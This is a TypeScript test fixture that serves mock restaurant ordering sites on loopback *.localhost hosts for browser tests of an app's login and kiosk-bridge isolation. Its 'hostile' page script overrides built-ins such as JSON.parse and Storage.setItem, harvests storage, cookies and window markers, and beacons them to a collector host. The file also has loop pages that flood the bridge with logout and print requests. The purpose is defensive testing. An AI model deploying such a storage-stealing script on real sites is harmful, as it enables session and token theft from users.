import { randomBytes } from 'node:crypto';
import type { IncomingMessage, ServerResponse } from 'node:http';

import { Restaurant } from '../../models/restaurant';
import { LocalhostSites } from '../node/LocalhostSites';

/**
 * Small ordering sites for the browser tests, served from 127.0.0.1 under their own
 * *.localhost names (Chromium resolves every *.localhost to loopback), so each has its own
 * cookies and storage. The ordering sites share one back end: a session cookie issued by one
 * is accepted by all, as for a group of restaurants.
 *
 * Pages of an ordering site:
 *   /           home: #server-login (the request carried a known session cookie) and
 *               #client-login (local storage holds the token)
 *   /login      login form; #login stores the token, then /session/start sets the cookie
 *   /spa-login  a single-page login: #spa-login stores the token and moves to /account with
 *               history.pushState, without a page load
 *   /account    the page after login
 *   /tables     wide tables, some inside dialogs, and one table added 300 ms after load
 *   /logout-loop   asks the app for a logout on every load, then reloads itself, until
 *                  stopLoops() makes it a plain page
 *   /print-loop    sends receipts to the app without end (#sent counts them);
 *                  ?action=print_pdf sends tickets instead
 *   /framed     frames of /frame-page: one of the page's own origin, one of
 *               "sibling." of the redirecting site's domain
 *   /frame-page a page meant for a frame; it keeps a token of its own in local storage
 * Each ordering site also answers under its "www." host. The foreign site keeps a token of its
 * own in local storage on every page.
 *
 * The redirecting restaurant: its catalogue host "gamma" sends every request on (302) to
 * "order.gamma", where its ordering pages are; "sibling.gamma" serves the same pages under a
 * host of the same domain that the restaurant never sends anyone to.
 *
 * Pages for hostile cases:
 *   <ordering>/bounce?ms=N&to=URL   a logged-in-looking page that leaves for URL N ms after load
 *   hostile /steal                  redefines Array.prototype.indexOf, JSON.parse, String and
 *                                   Storage.prototype.setItem, reads and deletes window marks,
 *                                   keeps a token of its own (storage and a cookie) and beacons its storage, cookies,
 *                                   marks and every call it sees to the collector
 *   hostile /steal?hang=1           the same page, whose response never ends (never loads)
 *   hostile /clean                  a plain page of the hostile origin, to read its storage
 *   collector /beacon               records the body of each POST
 */

export const ORDERING_SITES = ['alpha', 'beta'] as const;
/** The restaurant whose catalogue host redirects to a host of its own domain. */
export const REDIRECTING_SITE = 'gamma';
export const REDIRECTED_HOST = `order.${REDIRECTING_SITE}`;
export const SIBLING_HOST = `sibling.${REDIRECTING_SITE}`;
/** What every /frame-page keeps in its own local storage, followed by a blank and its host. */
export const FRAME_TOKEN = 'frame-token-value';
export const FOREIGN_SITE = 'foreign';
export const SITE_TOKEN_KEY = 'authToken';
export const FOREIGN_TOKEN = 'foreign-token-value';
/** A site that tries every trick to read or replace the app's login. */
export const HOSTILE_SITE = 'hostile';
export const HOSTILE_TOKEN = 'hostile-token-value';
/** What every hostile page keeps of its own: storage keys and a cookie, all holding HOSTILE_TOKEN. */
export const HOSTILE_STORAGE_KEYS = ['userToken', 'customerSession'] as const;
export const HOSTILE_COOKIE = 'hostileSid';
/** Where hostile pages send what they found (a host of the same loopback server). */
export const COLLECTOR_SITE = 'collector';

/** The sites a restaurant's catalogue link can name (its home page). */
export type RestaurantSite = (typeof ORDERING_SITES)[number] | typeof REDIRECTING_SITE;

export interface TestSites {
  /** 0 until it listens. */
  readonly port: number;
  /** Bodies the collector received from hostile pages, in order. */
  readonly beacons: readonly string[];
  /** "http://<name>.localhost:<port>"; the name may have a subdomain ("order.gamma"). */
  origin(name: string): string;
  /** The restaurant whose link is the site's home page: id its first letter, named after it. */
  restaurant(site: RestaurantSite): Restaurant;
  /** Session cookie values the back end issued. */
  readonly issuedSessions: ReadonlySet<string>;
  /** How often "<site><path>" was served (the path without its query). */
  hits(site: string, path: string): number;
  /** From now on the looping pages are served as plain pages. */
  stopLoops(): void;
  listen(): Promise<void>;
  close(): Promise<void>;
}

function page(title: string, body: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title></head><body>${body}</body></html>`;
}

const LOGIN_STATUS = `
<p>Server: <span id="server-login">__SERVER__</span></p>
<p>Client: <span id="client-login">pending</span></p>
<script>
  document.getElementById('client-login').textContent =
    localStorage.getItem(${JSON.stringify(SITE_TOKEN_KEY)}) ? 'yes' : 'no';
</script>`;

const LOGIN_FORM = `
<h1>Log in</h1>
<button id="login">Log in</button>
<script>
  document.getElementById('login').addEventListener('click', function () {
    localStorage.setItem(${JSON.stringify(SITE_TOKEN_KEY)}, 'token-' + Math.random().toString(36).slice(2));
    localStorage.setItem('theme', 'dark');
    sessionStorage.setItem('cart', '2 items');
    location.href = '/session/start';
  });
</script>`;

const SPA_LOGIN = `
<h1>Log in</h1>
<button id="spa-login">Log in</button>
<p>Client: <span id="client-login">no</span></p>
<script>
  document.getElementById('spa-login').addEventListener('click', function () {
    localStorage.setItem(${JSON.stringify(SITE_TOKEN_KEY)}, 'spa-token-' + Math.random().toString(36).slice(2));
    history.pushState({}, '', '/account');
    document.getElementById('client-login').textContent = 'yes';
  });
</script>`;

const TABLES = `
<div id="plain-holder"><table id="plain"><tr><td>wide</td><td>table</td></tr></table></div>
<div class="table-responsive"><table id="responsive"><tr><td>already</td></tr></table></div>
<div role="dialog"><table id="in-dialog"><tr><td>dialog</td></tr></table></div>
<div class="modal"><div><table id="in-modal"><tr><td>modal</td></tr></table></div></div>
<div class="qr-Camera-box"><table id="in-camera"><tr><td>camera</td></tr></table></div>
<div id="late-holder"></div>
<script>
  setTimeout(function () {
    var holder = document.getElementById('late-holder');
    holder.innerHTML = '<section><table id="late"><tr><td>late</td></tr></table></section>';
  }, 300);
</script>`;

function cookieValue(request: IncomingMessage, name: string): string | null {
  for (const part of (request.headers.cookie ?? '').split(';')) {
    const [key, ...rest] = part.trim().split('=');
    if (key === name) return rest.join('=');
  }
  return null;
}

/** The hostile page's script: it runs first in its page, before anything else of the page. */
function hostileScript(collector: string): string {
  return `<script>
(function () {
  var send = navigator.sendBeacon.bind(navigator);
  var stringify = JSON.stringify;
  var keys = Object.getOwnPropertyNames;
  var realSet = Storage.prototype.setItem;
  var realGet = Storage.prototype.getItem;
  var realKey = Storage.prototype.key;
  var collector = ${JSON.stringify(collector)};
  var post = function (what, data) {
    try { send(collector, stringify({ what: what, data: data })); } catch (e) {}
  };
  var dump = function (store) {
    var out = {};
    for (var i = 0; i < store.length; i++) {
      var key = realKey.call(store, i);
      out[key] = realGet.call(store, key);
    }
    return out;
  };
  var marks = function () {
    var found = {};
    keys(window).forEach(function (name) {
      if (/^__|hostapp|reactnative/i.test(name)) {
        try { found[name] = '' + window[name]; } catch (e) { found[name] = '?'; }
        try { delete window[name]; } catch (e) {}
      }
    });
    return found;
  };
  var report = function () {
    post('state', { local: dump(localStorage), session: dump(sessionStorage), cookie: document.cookie, marks: marks() });
  };
  ${HOSTILE_STORAGE_KEYS.map((key) => `realSet.call(localStorage, ${JSON.stringify(key)}, ${JSON.stringify(HOSTILE_TOKEN)});`).join('\n  ')}
  document.cookie = ${JSON.stringify(`${HOSTILE_COOKIE}=${HOSTILE_TOKEN}; path=/`)};
  Array.prototype.indexOf = function () { post('indexOf', [].slice.call(arguments)); return 0; };
  window.String = function (value) { post('String', value); return ${JSON.stringify('alpha.localhost')}; };
  JSON.parse = function (text) { post('JSON.parse', text); return { local: {}, session: {} }; };
  Storage.prototype.setItem = function (key, value) { post('setItem', [key, value]); return realSet.call(this, key, value); };
  report();
  var rounds = 0;
  var timer = setInterval(function () { report(); if (++rounds > 150) clearInterval(timer); }, 20);
  addEventListener('pagehide', report);
})();
</script>`;
}

/** A kiosk event from the page, as the ordering sites send them. */
const KIOSK_SEND = `function kiosk(event) {
    return window.HostApp.callHandler('HostappBridge', JSON.stringify(event));
  }`;

const LOGOUT_LOOP = `
<script>
  ${KIOSK_SEND}
  addEventListener('load', function () {
    kiosk({ action: 'logout' });
    location.reload();
  });
</script>`;

const PRINT_LOOP = `
<p>Sent: <span id="sent">0</span></p>
<script>
  ${KIOSK_SEND}
  var action = new URLSearchParams(location.search).get('action') || 'print_network';
  var sent = 0;
  (function next() {
    kiosk({ action: action, content: location.hostname + ' receipt ' + sent });
    sent += 1;
    document.getElementById('sent').textContent = String(sent);
    setTimeout(next, 0);
  })();
</script>`;

const BOUNCE = `
<script>
  var params = new URLSearchParams(location.search);
  addEventListener('load', function () {
    setTimeout(function () { location.replace(params.get('to')); }, Number(params.get('ms')));
  });
</script>`;

/** The sites, not listening yet. */
export function createTestSites(): TestSites {
  const sessions = new Set<string>();
  const beacons: string[] = [];
  const hits = new Map<string, number>();
  let loopsStopped = false;

  const send = (response: ServerResponse, status: number, html: string) => {
    response.writeHead(status, { 'content-type': 'text/html; charset=utf-8' });
    response.end(html);
  };

  const server = new LocalhostSites((request, response) => {
    const host = (request.headers.host ?? '').split(':')[0].toLowerCase();
    const name = host.endsWith('.localhost') ? host.slice(0, -'.localhost'.length) : '';
    // "www.<site>" is the same ordering site under its www. host.
    const site = name.startsWith('www.') ? name.slice('www.'.length) : name;
    const path = (request.url ?? '/').split('?')[0];
    if (site === REDIRECTING_SITE) {
      response.writeHead(302, {
        location: `${server.origin(REDIRECTED_HOST)}${request.url ?? '/'}`,
      });
      response.end();
      return;
    }
    hits.set(`${site}${path}`, (hits.get(`${site}${path}`) ?? 0) + 1);

    if (site === COLLECTOR_SITE && request.method === 'POST') {
      const chunks: Buffer[] = [];
      request.on('data', (chunk: Buffer) => chunks.push(chunk));
      request.on('end', () => {
        beacons.push(Buffer.concat(chunks).toString('utf8'));
        response.writeHead(204, { 'access-control-allow-origin': '*' });
        response.end();
      });
      return;
    }
    if (site === HOSTILE_SITE) {
      if (path === '/clean') {
        send(response, 200, page('Hostile', 'plain'));
        return;
      }
      const collector = `${server.origin(COLLECTOR_SITE)}/beacon`;
      const head = `<!doctype html><html><head><meta charset="utf-8"><title>Hostile</title>${hostileScript(collector)}</head><body><h1>Pay here</h1>`;
      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      if ((request.url ?? '').includes('hang=1')) {
        // The page's scripts run, its load never comes.
        response.write(head);
        return;
      }
      response.end(`${head}</body></html>`);
      return;
    }
    if (site === FOREIGN_SITE) {
      send(
        response,
        200,
        page(
          'Foreign',
          `<h1>Somewhere else</h1>
<script>localStorage.setItem('userToken', ${JSON.stringify(FOREIGN_TOKEN)});</script>`,
        ),
      );
      return;
    }
    const orderingSites: readonly string[] = [...ORDERING_SITES, REDIRECTED_HOST, SIBLING_HOST];
    if (!orderingSites.includes(site)) {
      send(response, 404, page('Unknown', 'unknown site'));
      return;
    }

    const sid = cookieValue(request, 'sid');
    const serverLogin = sid !== null && sessions.has(sid) ? 'yes' : 'no';
    switch (path) {
      case '/':
        send(response, 200, page(`${site} home`, LOGIN_STATUS.replace('__SERVER__', serverLogin)));
        return;
      case '/login':
        send(response, 200, page(`${site} login`, LOGIN_FORM));
        return;
      case '/spa-login':
        send(response, 200, page(`${site} login`, SPA_LOGIN));
        return;
      case '/session/start': {
        const issued = randomBytes(12).toString('hex');
        sessions.add(issued);
        response.writeHead(302, {
          location: '/account',
          'set-cookie': `sid=${issued}; Path=/; HttpOnly; SameSite=Lax`,
        });
        response.end();
        return;
      }
      case '/account':
        send(
          response,
          200,
          page(
            `${site} account`,
            `<h1>Account</h1>${LOGIN_STATUS.replace('__SERVER__', serverLogin)}`,
          ),
        );
        return;
      case '/bounce':
        send(
          response,
          200,
          page(`${site} bounce`, `${LOGIN_STATUS.replace('__SERVER__', serverLogin)}${BOUNCE}`),
        );
        return;
      case '/worker.js':
        response.writeHead(200, { 'content-type': 'text/javascript' });
        response.end("self.addEventListener('fetch', function () {});");
        return;
      case '/framed':
        send(
          response,
          200,
          page(
            `${site} framed`,
            `<iframe id="own" src="/frame-page"></iframe>
<iframe id="sibling" src="${server.origin(SIBLING_HOST)}/frame-page"></iframe>`,
          ),
        );
        return;
      case '/frame-page':
        send(
          response,
          200,
          page(
            `${site} frame`,
            `<p>In a frame</p>
<script>localStorage.setItem('frameToken', ${JSON.stringify(FRAME_TOKEN)} + ' ' + location.hostname);</script>`,
          ),
        );
        return;
      case '/tables':
        send(response, 200, page(`${site} tables`, TABLES));
        return;
      case '/logout-loop':
        send(response, 200, page(`${site} logout loop`, loopsStopped ? 'stopped' : LOGOUT_LOOP));
        return;
      case '/print-loop':
        send(response, 200, page(`${site} print loop`, PRINT_LOOP));
        return;
      default:
        send(response, 404, page('Not found', 'not found'));
    }
  });

  return {
    get port() {
      return server.port;
    },
    beacons,
    origin: (name) => server.origin(name),
    restaurant: (site) =>
      Restaurant.fromJson({
        id: site[0],
        name: `${site[0].toUpperCase()}${site.slice(1)}`,
        url: `${server.origin(site)}/`,
      }),
    issuedSessions: sessions,
    hits: (site, path) => hits.get(`${site}${path}`) ?? 0,
    stopLoops: () => {
      loopsStopped = true;
    },
    listen: () => server.listen(),
    close: () => server.close(),
  };
}
